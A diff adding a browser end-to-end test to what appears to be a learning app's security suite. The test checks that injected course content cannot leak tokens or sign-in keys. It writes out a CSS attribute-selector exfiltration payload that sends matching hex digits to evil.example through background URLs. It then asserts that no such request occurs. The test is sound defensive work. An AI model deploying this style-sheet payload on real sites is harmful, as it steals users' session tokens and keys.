@@ -111,6 +111,38 @@ test('Neither MathJax in a frame nor a stored file gets a script past the policy
     expect(app.faults.splice(0)).toEqual(['Error: MathJax must not run in a frame.']);
 });
 
+test('The style sheet of a text learns no token and no sign-in key', { tag: '@firefox' }, async ({ app, site }) => {
+    const { page } = app;
+    const digits = [...'0123456789abcdef'];
+    const rules = digits.map(
+        digit =>
+            `a[href*="${digit}"] .a${digit} { background: url(https://evil.example/link/${digit}) } ` +
+            `iframe[src*="key=${digit}"] ~ .a${digit} { background: url(https://evil.example/frame/${digit}) }`,
+    );
+    const dots = digits.map(digit => `<i class="a${digit}">.</i>`).join('');
+    const frame = (path: string): string => `<p><iframe src="${site.url}${path}"></iframe>${dots}</p>`;
+    const intro = `<style>${rules.join('')}</style><a href="${site.url}/pluginfile.php/1/a.pdf">${dots}</a>`;
+    const { id } = site
+        .rows(labels)
+        .add({ course: COURSES.statistics, section: 0, name: 'Notes', intro: intro + frame('/my/') + frame('/a.php') });
+    const told: string[] = [];
+    await page.context().route(/\.example\//, route => {
+        told.push(route.request().url());
+
+        return route.abort();
+    });
+    await app.openAs('teacher', `/main/home/course/${COURSES.statistics}/contents`);
+
+    const text = page.locator(`#core-course-module-${getModuleId('label', id)} .core-module-text core-format-text`);
+    await expect(text.locator('iframe')).toHaveCount(2);
+    for (const shown of await text.locator('iframe').all()) {
+        await expect(shown.contentFrame().getByText('Daniel Lindqvist')).toBeVisible();
+    }
+    await expect(text.locator('a')).toHaveAttribute('data-original-href');
+    expect(told).toEqual([]);
+    expect(await text.innerHTML()).not.toMatch(/token|key=/);
+});
+
 test("A stranger's page that poses as an interactive content can't replace the app", async ({ app, site }) => {
     const { page } = app;
     const address = 'https://evil.example/';
